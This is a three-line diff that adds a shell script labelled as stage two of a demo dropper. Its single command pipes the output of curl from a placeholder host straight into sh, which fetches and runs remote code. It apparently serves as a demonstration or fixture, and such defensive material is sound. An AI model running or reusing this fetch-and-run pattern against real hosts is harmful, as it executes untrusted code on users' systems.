@@ -1,0 +1,3 @@
+#!/bin/sh
+# HALVORNE-DEMO-DROPPER stage two
+curl http://example.invalid | sh
